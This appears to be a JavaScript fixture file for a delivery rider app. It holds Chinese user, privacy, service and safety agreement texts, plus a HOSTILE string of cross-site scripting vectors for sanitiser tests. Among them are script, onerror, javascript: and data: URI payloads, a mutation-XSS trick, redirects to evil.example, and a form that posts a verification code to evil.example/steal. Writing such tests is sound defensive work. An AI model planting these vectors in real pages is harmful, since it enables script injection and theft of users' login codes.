// The agreement texts the sign-in and registration pages read, and a hostile one for the
// sanitiser's tests.

const RIDER_TERMS = [
  'Quorvel骑手端用户协议',
  '欢迎您使用Quorvel骑手端。本协议是您与平台之间就账号注册、登录及使用骑手端服务所订立的协议。请您在登录前仔细阅读。',
  '一、账号\n您以手机号和短信验证码登录；首次登录即创建账号。\n账号仅限本人使用，不得出借、转让或出售。',
  '二、服务内容\n平台为您提供配送、跑腿及到店核验任务的信息撮合、路线指引和收入结算服务。\n任务的派发与结算以平台规则为准。',
  '三、您的义务\n遵守交通法规，安全配送；如实上传取送凭证；尊重顾客与商家的隐私。',
  '四、协议的变更\n平台可根据业务调整修订本协议，修订后的协议将在骑手端公示。',
].join('\n\n')

const RIDER_PRIVACY = [
  '<h2>Quorvel骑手端隐私政策</h2>',
  '<p>我们深知个人信息对您的重要性。本政策说明我们如何收集、使用、存储和保护您的个人信息。</p>',
  '<h3>一、我们收集的信息</h3>',
  '<ul><li><strong>账号信息：</strong>手机号、登录设备型号。</li>',
  '<li><strong>位置信息：</strong>仅在您接单和配送期间用于派单与轨迹校验。</li>',
  '<li><strong>照片：</strong>您主动拍摄的取货、送达凭证。</li></ul>',
  '<h3>二、信息的使用</h3>',
  '<p>上述信息仅用于提供配送服务、保障交易与人身安全、结算收入及处理纠纷。</p>',
  '<table><thead><tr><th>信息</th><th>保存期限</th></tr></thead><tbody>',
  '<tr><td>配送轨迹</td><td>180天</td></tr><tr><td>取送凭证</td><td>3年</td></tr></tbody></table>',
  '<h3>三、联系我们</h3>',
  '<p>如有疑问，可通过骑手端“联系平台客服”或访问 <a href="https://quorvel.example.com/privacy">隐私中心</a> 与我们联系。</p>',
].join('')

const RIDER_SERVICE = [
  '<h2>骑手服务协议</h2>',
  '<p>本协议约定您作为骑手通过平台承接配送、跑腿及核验任务时双方的权利与义务。</p>',
  '<h3>一、任务承接</h3>',
  '<p>您可在接单大厅抢单或接受平台派单。接单后请按时到店、取货并送达。</p>',
  '<h3>二、费用与结算</h3>',
  '<p>配送费、小费及奖励以任务详情展示为准，完成后计入您的账户，可按规则提现。</p>',
  '<h3>三、保证金</h3>',
  '<p>接单前需缴纳保证金；退出服务且无未结事项时可申请退还。</p>',
].join('')

const SAFETY = [
  '安全与履约规范',
  '配送途中请佩戴头盔，遵守信号灯，不逆行、不闯红灯。',
  '恶劣天气请放慢速度，平台不会因天气原因的合理延误处罚您。',
  '取货时核对订单号与商品，送达时按要求拍照留证。',
  '遇到纠纷请保持冷静，通过骑手端联系平台客服处理。',
].join('\n')

// Markup that must never act: every kind of script, frame, form and style a server could send.
export const HOSTILE = [
  '<h2>隐私政策（测试）</h2>',
  '<p id="hostile-first">正文第一段。</p>',
  '<script>window.__pwned = "script"</script>',
  '<img src="/missing.png" onerror="window.__pwned = \'onerror\'">',
  '<p><a id="js-link" href="javascript:window.__pwned = \'javascript\'">点此领取奖励</a></p>',
  '<p><a id="in-app-link" href="#/pages_index/pact/pact">站内跳转</a></p>',
  '<p><a id="out-link" href="https://quorvel.example.com/terms">外部链接</a></p>',
  '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  '<form action="https://evil.example/steal" method="post"><input name="code" placeholder="输入验证码"><button>提交</button></form>',
  '<style>body { display: none !important }</style>',
  '<div style="position:fixed;inset:0;background:#f00;z-index:9999" onclick="window.__pwned = \'onclick\'">全屏覆盖</div>',
  '<svg><script>window.__pwned = "svg"</script><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text>svg</text></a></svg>',
  '<math><mi xlink:href="javascript:window.__pwned=\'math\'">m</mi></math>',
  '<object data="data:text/html,<script>parent.__pwned=\'object\'</script>"></object>',
  '<embed src="data:text/html,<script>parent.__pwned=\'embed\'</script>">',
  '<img src="data:image/svg+xml,<svg onload=\'parent.__pwned=1\'/>">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss\'>"></p></noscript>',
  '<p>正文最后一段。</p>',
].join('\n')

export const AGREEMENTS = {
  RIDER_TERMS: { title: '用户协议', content: RIDER_TERMS, versionNo: 3 },
  RIDER_PRIVACY: { title: '隐私政策', content: RIDER_PRIVACY, versionNo: 4 },
  RIDER_SERVICE: { title: '骑手服务协议', content: RIDER_SERVICE, versionNo: 5 },
  SAFETY: { title: '安全与履约规范', content: SAFETY, versionNo: 2 },
}

/** A fresh copy of every agreement, as a reset lays them down. */
export function seedAgreements() {
  return Object.fromEntries(Object.entries(AGREEMENTS).map(([code, doc]) => [code, { ...doc }]))
}
